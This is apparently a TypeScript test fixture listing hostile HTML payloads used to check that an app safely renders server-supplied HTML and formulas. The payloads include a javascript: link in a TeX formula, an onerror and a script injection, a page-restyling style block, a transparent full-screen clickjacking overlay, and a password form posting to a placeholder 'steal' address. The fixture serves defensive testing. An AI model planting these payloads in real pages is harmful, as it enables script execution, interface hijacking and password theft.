// Content an attacker with one server record could send. Each payload, if it worked, would set
// `window.__qbHostile` somewhere it can reach, change the app's look or address, or leave a live
// control behind; the tests put each into every place server HTML reaches and check none of that.
export type HostilePayload = {
  name: string;
  html: string;
  /** Text of an element the test taps, when the attack needs a tap. */
  tap?: string;
};

export const HOSTILE_MARK = '__qbHostile';

export const hostilePayloads: HostilePayload[] = [
  {
    name: 'a formula with a javascript: link',
    html: `<p>\\(\\href{javascript:top.${HOSTILE_MARK}=parent.${HOSTILE_MARK}=window.${HOSTILE_MARK}='href'}{\\text{点击查看详细解析}}\\)</p>`,
    tap: '点击查看详细解析',
  },
  // A formula link keeps its https address; a tap must open it outside and leave the frame as it is.
  {
    name: 'a formula link to an outside page',
    html: '<p>\\(\\href{https://example.invalid/formula.html}{\\rule{300px}{40px}}\\)</p>',
  },
  {
    name: 'a formula token with a link',
    html: '<p>\\(\\mmlToken{mi}[href="https://example.invalid/token.html"]{M}\\)</p>',
  },
  {
    name: 'a macro that wraps a formula link',
    html: '<p>\\(\\def\\go#1{\\href{https://example.invalid/macro.html}{#1}}\\go{\\rule{300px}{40px}}\\)</p>',
  },
  {
    name: 'a picture whose error handler runs script',
    html: `<p><img src="x" onerror="top.${HOSTILE_MARK}=parent.${HOSTILE_MARK}=window.${HOSTILE_MARK}='onerror'">图片</p>`,
  },
  {
    name: 'a script element',
    html: `<script>top.${HOSTILE_MARK}=parent.${HOSTILE_MARK}=window.${HOSTILE_MARK}='script'</script><p>脚本段落</p>`,
  },
  {
    name: 'a style element that restyles the page',
    html: '<style>*{background:rgb(255,0,0) !important} .adm-safe-area,.adm-button,button{display:none !important}</style><p>样式段落</p>',
  },
  {
    name: 'a transparent full-screen overlay link',
    html: '<a href="https://example.invalid/hijack" style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:2147483647;opacity:0.01;display:block">遮罩链接</a>',
    tap: '遮罩链接',
  },
  {
    name: 'a form with a password field',
    html: '<form action="https://example.invalid/steal"><input type="password" name="pw" placeholder="请输入密码"><button type="submit">提交密码</button></form>',
  },
  {
    name: 'an element that takes the id of the page container',
    html: '<div id="id_container" style="display:none">容器替身</div><p>容器段落</p>',
  },
  {
    name: 'a relative link',
    html: '<p><a href="/#/mine">相对链接</a></p>',
    tap: '相对链接',
  },
  {
    name: 'an outside link',
    html: '<p><a href="https://example.com/outside">外部链接</a></p>',
    tap: '外部链接',
  },
];
